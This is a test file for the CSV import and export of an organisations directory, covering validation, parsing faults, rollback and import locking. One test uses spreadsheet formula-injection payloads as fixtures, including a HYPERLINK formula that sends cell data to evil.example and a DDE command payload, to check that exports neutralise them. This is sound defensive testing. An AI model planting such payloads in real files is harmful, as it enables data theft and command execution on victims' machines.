import { spawn } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';

import { parse } from 'csv-parse/sync';

import { ANOTHER_IMPORT, importOrganisations } from '../src/imports/csvImport';
import { readImportFile, readImportParts, type ImportPart } from '../src/imports/importFileParts';
import { exportOrganisations } from '../src/imports/csvExport';
import { DecisionLog } from '../src/data/sqlite/decisionLog';
import { ImportClaims } from '../src/data/sqlite/importClaims';
import { fieldTexts } from '../src/domain/organisationFields';
import { migrateModeration } from '../src/data/sqlite/moderationSchema';
import { generateOrganisations } from '../src/data/seedData';
import { SqliteDirectory } from '../src/data/sqlite/directory';
import { fixture } from './harness';

let dir: string;
let store: SqliteDirectory;

beforeEach(() => {
  dir = fs.mkdtempSync(path.join(os.tmpdir(), 'csv-import-'));
  store = new SqliteDirectory(path.join(dir, 'directory.db'));
  migrateModeration(store.db);
});

afterEach(() => {
  // Closed before the folder is deleted, since some platforms refuse to remove a file that is
  // open.
  store.close();
  fs.rmSync(dir, { recursive: true, force: true });
});

const HEADER = 'type,name,address1,latitude,longitude,phone1,services,description';
/**
 * Eight fields to match `HEADER`: the two services share one field, parted by a semicolon, and the
 * closing comma leaves the description empty.
 */
const GOOD =
  'Temple,Lake Temple,1 Lake Road,-41.2,174.7,+64 4 123 4567,Dainink Yagah; Vivah Sanskar,';
const csv = (...lines: string[]): Buffer => Buffer.from(`${lines.join('\n')}\n`);
const importing = (bytes: Buffer, options: { dryRun?: boolean; allowNear?: boolean } = {}) =>
  importOrganisations(store, bytes, { actor: 'tester', source: 'test.csv', ...options });

describe('the rules for each row', () => {
  // Each case: the file's lines after the header, and what the report says of them.
  it.each([
    ['a good row', [GOOD], { imported: ['Lake Temple'], refused: [] }],
    [
      'a type named in another case and a plural alias',
      [
        'temple,Small Temple,2 Hill Road,-41.3,174.7,0000000000,,',
        'Others,Book Room,3 Hill Road,-41.4,174.7,0000000000,,',
      ],
      { imported: ['Small Temple', 'Book Room'], refused: [] },
    ],
    [
      'an unknown type, a blank name and a missing phone, all named',
      ['Castle,   ,1 Road,-41.2,174.7,,,'],
      {
        imported: [],
        refused: [
          {
            line: 2,
            reasons: [
              expect.stringContaining('type must be one of'),
              'name must not be empty',
              'phone1 must not be empty',
            ],
          },
        ],
      },
    ],
    [
      'coordinates out of range and not numbers',
      ['Temple,T,1 Road,91,174.7,0000000000,,', 'Temple,T,1 Road,-41,east,0000000000,,'],
      {
        imported: [],
        refused: [
          { line: 2, reasons: ['latitude must lie between -90 and 90'] },
          { line: 3, reasons: ['longitude must be a decimal number of degrees'] },
        ],
      },
    ],
    [
      'control and bidirectional characters',
      [
        'Temple,Bell\u0007 Hall,1 Road,-41.2,174.7,0000000000,,',
        'Temple,x\u202ey,1 Road,-41.3,174.7,0000000000,,',
      ],
      {
        imported: [],
        refused: [
          { line: 2, reasons: [expect.stringContaining('name holds control characters')] },
          { line: 3, reasons: [expect.stringContaining('name holds control characters')] },
        ],
      },
    ],
    [
      'a name too long and a row with a field too few',
      [
        `Temple,${'n'.repeat(151)},1 Road,-41.2,174.7,0000000000,,`,
        'Temple,Short,1 Road,-41.2,174.7,0000000000,',
      ],
      {
        imported: [],
        refused: [
          { line: 2, reasons: ['name must be at most 150 characters long'] },
          { line: 3, reasons: ['the row has 7 fields, the header 8'] },
        ],
      },
    ],
    [
      'quoted fields with commas, quotes and line breaks, counted by the line they start on',
      [
        'School,"Hill School, North",1 Road,-41.2,174.7,0000000000,,"Open daily.',
        'Closed on ""holidays""."',
        'Temple,,1 Road,-41.3,174.7,0000000000,,',
      ],
      { imported: [], refused: [{ line: 4, reasons: ['name must not be empty'] }] },
    ],
    [
      'a row within 25 m of an earlier one, left out and named',
      [GOOD, 'School,Lake School,2 Lake Road,-41.20015,174.7,0000000000,,'],
      { imported: ['Lake Temple'], refused: [], near: [{ line: 3, lines: [2] }] },
    ],
  ])('%s', (_, lines, expected) => {
    const report = importing(csv(HEADER, ...lines));
    expect(report.refused).toEqual(expected.refused);
    const names = JSON.parse(store.listings.orgList('all', 'All', '', 'http://h/uploads/')) as {
      org_name: string;
    }[];
    expect(names.map((org) => org.org_name).sort()).toEqual([...expected.imported].sort());
    if ('near' in expected) {
      expect(
        report.near.map((row) => ({ line: row.line, lines: row.near.map((n) => n.line) })),
      ).toEqual(expected.near);
    }
  });

  it('reads a byte-order mark, Windows line breaks, columns in any order and case', () => {
    // The three bytes EF BB BF are the UTF-8 byte-order mark; left in place they would become part
    // of the first column's name. The header has no `services` column, which is accepted.
    const bytes = Buffer.concat([
      Buffer.from([0xef, 0xbb, 0xbf]),
      Buffer.from('Name,TYPE,Latitude,Longitude,Address1,Phone1,Description\r\n'),
      Buffer.from('Lake Temple,Temple,18.52,73.85,1 Lake Road,0000000000,"Two\r\nlines"\r\n'),
    ]);
    const { rows, refused } = readImportFile(bytes);
    expect(refused).toEqual([]);
    // The record spans two lines and is numbered by the first. The Windows line break inside its
    // quotes comes out as a single `\n`.
    expect(rows).toEqual([
      {
        line: 2,
        fields: expect.objectContaining({
          orgName: 'Lake Temple',
          orgType: 'Temple',
          description: 'Two\nlines',
          // No place given: the nearest known city's.
          city: 'Pune',
        }),
      },
    ]);
  });

  it.each([
    [
      'not UTF-8',
      Buffer.from([0x74, 0x79, 0x70, 0x65, 0x0a, 0xff, 0xfe]),
      /not UTF-8 text \(line 2/,
    ],
    ['an unknown column', csv('type,name,colour'), /unknown columns: "colour" \(the columns/],
    [
      'many unknown columns, a few of them named',
      csv(`type,name,${Array.from({ length: 30 }, (_, n) => `c${n}`).join(',')}`),
      /unknown columns: "c0", "c1", "c2", "c3", "c4" and 25 more \(/,
    ],
    [
      'an unknown column of a long name, cut short',
      csv(`type,name,${'x'.repeat(500)}`),
      new RegExp(`unknown columns: "${'x'.repeat(40)}…" \\(`),
    ],
    [
      'a header of more columns than a file may have',
      csv(','.repeat(200_000)),
      /the header has 41 columns or more; a file has at most 40/,
    ],
    [
      'a row of more fields than a header may name',
      csv(HEADER, GOOD, `Temple,${','.repeat(100)}`),
      /line 3 has more than 40 fields/,
    ],
    ['a required column missing', csv('type,name'), /lacks the columns address1, latitude/],
    ['a column twice', csv(`${HEADER},name`), /names name twice/],
    ['no rows', csv(HEADER), /no rows/],
    ['nothing at all', Buffer.alloc(0), /empty/],
    [
      'a quote that does not close its field',
      csv(HEADER, 'Temple,"Bad"x,1 Road,-41.2,174.7,0000000000,,', GOOD),
      'it is not CSV: a closing quote is followed by more text in the same field ' +
        '(line 2, column "name" (the 2nd))',
    ],
    [
      'a quote inside a field, named by its column',
      csv(HEADER, GOOD, 'Temple,Hall,1 "Road",-41.2,174.7,0000000000,,'),
      'it is not CSV: a quote stands inside a field that does not start with one ' +
        '(line 3, column "address1" (the 3rd))',
    ],
    [
      'a quote never closed',
      csv(HEADER, GOOD, `Temple,"Hall,1 Road,-41.2,174.7,0000000000,,`, GOOD),
      /^it is not CSV: a quoted field is never closed, the file ends inside it/,
    ],
  ])('refuses a file with %s', (_, bytes, fault) => {
    const report = importing(bytes);
    expect(report.fileFault).toMatch(fault);
    expect(report.committed).toBe(false);
  });
});

describe('a file read a part at a time', () => {
  const QUOTED = 'School,"Hall, ""North""",1 Road,-41.3,174.7,0000000000,,"One\nTwo, three"';
  // Parts of about 40 characters: every kind of line falls at the edge of one.
  it.each([
    ['good rows, quoted commas, quotes and line breaks', csv(HEADER, GOOD, QUOTED, QUOTED, GOOD)],
    ['refused rows among good ones', csv(HEADER, GOOD, 'Castle,X,1 Road,0,0,1,,', QUOTED, 'x')],
    [
      'a byte-order mark, Windows line breaks and blank lines before the header',
      Buffer.concat([
        Buffer.from([0xef, 0xbb, 0xbf]),
        Buffer.from(`${'\r\n'.repeat(30)}${HEADER}\r\n${GOOD}\r\n\r\n${QUOTED}\r\n`),
      ]),
    ],
    ['a quote that does not close its field', csv(HEADER, GOOD, QUOTED, 'Temple,"Bad"x,1,0,0,1,,')],
    ['a quote opened and never closed', csv(HEADER, GOOD, 'Temple,"Open,1,0,0,1,,', GOOD)],
    [
      'a quote left open several parts into the file',
      csv(HEADER, GOOD, QUOTED, GOOD, GOOD, 'Temple,Late,"Open,0,0,1,,', GOOD, GOOD),
    ],
    ['a header alone', csv(HEADER)],
    ['an unknown column', csv('type,name,colour', GOOD)],
    [
      'characters of two, three and four bytes',
      csv(HEADER, 'Temple,Mandir é ॐ 寺 𝄞,1 Road,-41.2,174.7,0000000000,,', GOOD, QUOTED),
    ],
    [
      'bytes that are not UTF-8 several parts into the file',
      Buffer.concat([csv(HEADER, GOOD, QUOTED, GOOD), Buffer.from([0xc3, 0x28]), csv(GOOD)]),
    ],
    ['a row of too many fields several parts in', csv(HEADER, GOOD, QUOTED, `x${','.repeat(60)}`)],
  ])('reads %s as the whole file reads it', (_, bytes) => {
    const whole = readImportFile(bytes);
    const onDisk = path.join(dir, 'file.csv');
    fs.writeFileSync(onDisk, bytes);
    // Pieces of a few bytes cut characters, the byte-order mark and Windows line breaks in two.
    for (const [file, pieceBytes] of [
      [bytes, 1],
      [bytes, 5],
      [{ path: onDisk }, 2],
      [{ path: onDisk }, undefined],
    ] as const) {
      const parts: ImportPart[] = [];
      const read = readImportParts(file, (part) => parts.push(part), 40, pieceBytes);
      expect(read).toEqual(
        whole.fileFault === undefined
          ? { total: whole.total }
          : { total: 0, fileFault: whole.fileFault },
      );
      if (whole.fileFault === undefined) {
        expect(parts.length).toBeGreaterThan(1);
        expect(parts.flatMap((part) => part.rows)).toEqual(whole.rows);
        expect(parts.flatMap((part) => part.refused)).toEqual(whole.refused);
      }
    }
  });
});

describe('an import', () => {
  it('is all or nothing: one refused row, and no row is written', () => {
    const report = importing(csv(HEADER, GOOD, 'Temple,,1 Road,-41.3,174.7,0000000000,,'));
    expect(report).toMatchObject({ committed: false, imported: 0, rows: 2 });
    expect(store.organisations.countAll()).toBe(0);
    expect(new DecisionLog(store.db).recent(10)).toEqual([]);
  });

  it('leaves out rows near a listed, unlisted or pending organisation unless told', () => {
    store.organisations.insertMany([
      fixture({ orgName: 'Listed', lat: -41.2, long: 174.7 }),
      fixture({ status: 'pending', orgName: 'Waiting', lat: -41.3, long: 174.7 }),
    ]);
    const rows = [GOOD, 'School,Far School,1 Road,-41.30001,174.70001,0000000000,,'];
    const left = importing(csv(HEADER, ...rows));
    expect(left).toMatchObject({ committed: true, imported: 0 });
    expect(left.near.map((row) => row.near.map((n) => [n.name, n.status]))).toEqual([
      [['Listed', 'approved']],
      [['Waiting', 'pending']],
    ]);
    const allowed = importing(csv(HEADER, ...rows), { allowNear: true });
    expect(allowed).toMatchObject({ committed: true, imported: 2 });
    expect(store.organisations.countAll()).toBe(4);
  });

  it('in a dry run reports what it would do and changes nothing', () => {
    const report = importing(csv(HEADER, GOOD), { dryRun: true });
    expect(report).toMatchObject({ committed: false, dryRun: true, imported: 1 });
    expect(store.organisations.countAll()).toBe(0);
    expect(new DecisionLog(store.db).recent(10)).toEqual([]);
    expect(store.listings.countries()).toBe('[]');
  });

  it('of thousands of rows keeps every index, answers the same searches, and rolls back whole', () => {
    const source = new SqliteDirectory(':memory:');
    source.organisations.insertMany(generateOrganisations(6000));
    const file = Buffer.from(exportOrganisations(source, 'csv'));
    const schema = () =>
      store.db
        .prepare(`SELECT name, sql FROM sqlite_schema WHERE type = 'index' ORDER BY name`)
        .all();
    const indexes = schema();
    const page = { limit: 1000, offset: 0 };
    const searches = (of: SqliteDirectory) => [
      of.listings.searchKeyword('all', 'mandir', page, '/'),
      of.listings.searchKeyword('Temple', 'e', page, '/'),
      of.listings.searchService('all', 'Vivah Sanskar', page, '/'),
      of.listings.orgList('all', 'India', 'DELHI', '/'),
    ];

    expect(importing(file, { dryRun: true })).toMatchObject({ committed: false });
    expect(schema()).toEqual(indexes);
    expect(store.organisations.countAll()).toBe(0);

    const report = importing(file, { allowNear: true });
    expect(report).toMatchObject({ committed: true, imported: 6000 });
    expect(schema()).toEqual(indexes);
    expect(store.db.pragma('integrity_check', { simple: true })).toBe('ok');
    // Ids and photographs differ between the two: the answers are compared by what they name.
    const named = (answers: string[]) =>
      answers.map((answer) =>
        (JSON.parse(answer) as { org_name: string; address1: string }[]).map(
          (org) => `${org.org_name}, ${org.address1}`,
        ),
      );
    const expected = named(searches(source));
    expect(expected.map((names) => names.length > 10)).toEqual([true, true, true, true]);
    expect(named(searches(store))).toEqual(expected);
    source.close();
  });

  it.each([
    ['a refused row at its end', (rows: string) => `${rows}Castle,,1 Road,0,0,,,\n`, 'refused'],
    ['a broken quote at its end', (rows: string) => `${rows}Temple,"Bad"x,1,0,0,1,,\n`, 'fault'],
  ])('of a large file with %s imports nothing, as a small one', (_, spoil, kind) => {
    const source = new SqliteDirectory(':memory:');
    source.organisations.insertMany([...generateOrganisations(4000)]);
    const file = Buffer.from(spoil(exportOrganisations(source, 'csv')));
    source.close();
    expect(file.length).toBeGreaterThan(1024 * 1024);
    const report = importing(file, { allowNear: true });
    expect(report).toMatchObject({ committed: false, imported: 0, near: [] });
    if (kind === 'refused') {
      expect(report.rows).toBe(4001);
      expect(report.refused).toEqual([
        { line: 4002, reasons: ['the row has 8 fields, the header 15'] },
      ]);
    } else {
      expect(report.fileFault).toBe(
        'it is not CSV: a closing quote is followed by more text in the same field ' +
          '(line 4002, column "name" (the 2nd))',
      );
    }
    expect(store.organisations.countAll()).toBe(0);
    expect(new DecisionLog(store.db).recent(10)).toEqual([]);
  });

  it('is logged once, with the file and the count', () => {
    importing(csv(HEADER, GOOD));
    // The whole array is compared, so a second entry would fail the test. A count of 1 takes the
    // singular in the detail.
    expect(new DecisionLog(store.db).recent(10)).toEqual([
      expect.objectContaining({
        actor: 'tester',
        action: 'import',
        detail: '1 organisation from test.csv',
      }),
    ]);
  });
});

it('imports an export of the seeded directory again unchanged', () => {
  store.organisations.insertMany(generateOrganisations(400));
  const exported = exportOrganisations(store, 'csv');
  const other = new SqliteDirectory(path.join(dir, 'other.db'));
  try {
    migrateModeration(other.db);
    // Seeded organisations may stand within 25 m of each other: all are imported.
    const report = importOrganisations(other, Buffer.from(exported), {
      actor: 'tester',
      source: 'export.csv',
      allowNear: true,
    });
    expect(report).toMatchObject({ refused: [], imported: 400, committed: true });
    expect(exportOrganisations(other, 'csv')).toBe(exported);
    const json = JSON.parse(exportOrganisations(other, 'json')) as Record<string, unknown>[];
    expect(json[0]).toEqual(
      expect.objectContaining({ latitude: expect.any(Number), services: expect.any(Array) }),
    );
    // What the app is sent is the same too, bar the photographs an export does not carry.
    const withoutPhotos = (text: string) =>
      (JSON.parse(text) as Record<string, unknown>[]).map(
        ({ id: _, org_image: __, ...rest }) => rest,
      );
    expect(withoutPhotos(other.listings.orgList('all', 'All', '', 'http://h/uploads/'))).toEqual(
      withoutPhotos(store.listings.orgList('all', 'All', '', 'http://h/uploads/')),
    );
  } finally {
    other.close();
  }
});

it('exports no cell a spreadsheet would run as a formula, and imports the export unchanged', () => {
  // Texts a member may register, or a moderator type, that a spreadsheet takes for formulas.
  store.organisations.insertMany([
    fixture({
      orgName: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
      address1: '@SUM(1+1)',
      address2: "'=begins with the mark itself",
      description: '-2+3\nsecond line',
      orgTiming: "''@twice",
      city: "'plain",
      state: "+cmd|' /C calc'!A0",
      pincode: '=1',
      phone1: '+91 11 2345 6789',
      phone2: '-',
      lat: -33.8688,
      long: -151.2093,
      services: ['=1+1', 'Plain Service'],
    }),
  ]);
  const exported = exportOrganisations(store, 'csv');
  const rows: string[][] = parse(exported, { from_line: 2 });
  const cells = rows.flat();
  const runnable = cells.filter(
    (cell) => /^[=+\-@\t\r]/.test(cell) && !/^[+-]?\d+(\.\d+)?$/.test(cell),
  );
  expect(runnable).toEqual([]);
  // Coordinates stay numbers.
  expect(cells).toEqual(expect.arrayContaining(['-33.8688', '-151.2093']));

  const other = new SqliteDirectory(path.join(dir, 'other.db'));
  try {
    migrateModeration(other.db);
    const report = importOrganisations(other, Buffer.from(exported), {
      actor: 'tester',
      source: 'export.csv',
    });
    expect(report).toMatchObject({ refused: [], imported: 1, committed: true });
    const fields = (db: SqliteDirectory) => [...db.organisations.listed()].map(fieldTexts);
    expect(fields(other)).toEqual(fields(store));
    expect(exportOrganisations(other, 'csv')).toBe(exported);
  } finally {
    other.close();
  }
});

describe('a report within bounds', () => {
  const bad = (n: number) => `Castle,Hall ${n},1 Road,-41.2,174.7,0000000000,,`;
  it.each([
    ['a small file', 250],
    ['a file read on a thread of its own', 20_000],
  ])('of %s of refused rows lists the first hundred and counts them all', (_, count) => {
    const bytes = csv(HEADER, ...Array.from({ length: count }, (_, n) => bad(n)));
    const report = importing(bytes);
    expect(report).toMatchObject({ rows: count, refusedCount: count, committed: false });
    expect(report.refused.map((row) => row.line)).toEqual(
      Array.from({ length: 100 }, (_, n) => n + 2),
    );
  });

  it('of rows all at one point names a few neighbours of each and counts the rest', () => {
    const atOnePoint = Array.from(
      { length: 150 },
      (_, n) => `Temple,Hall ${n},1 Road,-41.2,174.7,0000000000,,`,
    );
    const report = importing(csv(HEADER, ...atOnePoint), { dryRun: true, allowNear: true });
    expect(report).toMatchObject({ imported: 150, nearCount: 149, committed: false });
    expect(report.near).toHaveLength(100);
    const summary = (row: (typeof report.near)[number]) => ({
      line: row.line,
      shown: row.near.length,
      more: row.more,
      moreAtLeast: row.moreAtLeast,
    });
    expect(summary(report.near[0])).toEqual({ line: 3, shown: 1, more: 0, moreAtLeast: false });
    expect(summary(report.near[9])).toEqual({ line: 12, shown: 3, more: 7, moreAtLeast: false });
    expect(summary(report.near[99])).toEqual({ line: 102, shown: 3, more: 61, moreAtLeast: true });
    // The dry run left nothing behind.
    expect(store.organisations.countAll()).toBe(0);
  });
});

describe('one import at a time into one directory', () => {
  /** A process of this machine that runs until it is ended. */
  const sleeper = () => spawn(process.execPath, ['-e', 'setTimeout(() => {}, 60_000)']);
  const claimBy = (owner: string, renewedAt: number) =>
    store.db
      .prepare('INSERT OR REPLACE INTO import_claim (id, owner, renewed_at) VALUES (1, ?, ?)')
      .run(owner, renewedAt);
  const listed = () =>
    store.db.prepare(`SELECT count(*) FROM organisations WHERE status = 'approved'`).pluck().get();

  it('refuses an import while another process of this machine stores one, and leaves its rows', async () => {
    const other = sleeper();
    try {
      await new Promise((started) => other.once('spawn', started));
      claimBy(`${os.hostname()} ${other.pid} holder`, Date.now());
      const before = listed();
      const report = importing(csv(HEADER, GOOD));
      expect(report).toMatchObject({ fileFault: ANOTHER_IMPORT, imported: 0, committed: false });
      expect(listed()).toBe(before);
      // The holder's claim is untouched by the refused import.
      expect(new ImportClaims(store.db).liveHolder()).toBe(`${os.hostname()} ${other.pid} holder`);
    } finally {
      other.kill('SIGKILL');
    }
  });

  // Each case: who holds the claim, and whether that leaves the directory free for an import.
  it.each([
    ['a process of this machine that has ended', () => `${os.hostname()} 999999999 gone`, 0],
    ['this process (an import whose thread died)', () => `${os.hostname()} ${process.pid} x`, 0],
    ['another machine, not renewed for ten minutes', () => 'elsewhere 1 x', -10 * 60_000],
  ])('takes over a claim left by %s', (_, owner, age) => {
    claimBy(owner(), Date.now() + age);
    expect(importing(csv(HEADER, GOOD))).toMatchObject({ committed: true, imported: 1 });
    // The claim is given up once the import has ended.
    expect(store.db.prepare('SELECT count(*) FROM import_claim').pluck().get()).toBe(0);
  });

  it('waits for another machine whose claim was renewed lately', () => {
    claimBy('elsewhere 1 x', Date.now());
    expect(importing(csv(HEADER, GOOD))).toMatchObject({ fileFault: ANOTHER_IMPORT });
  });
});
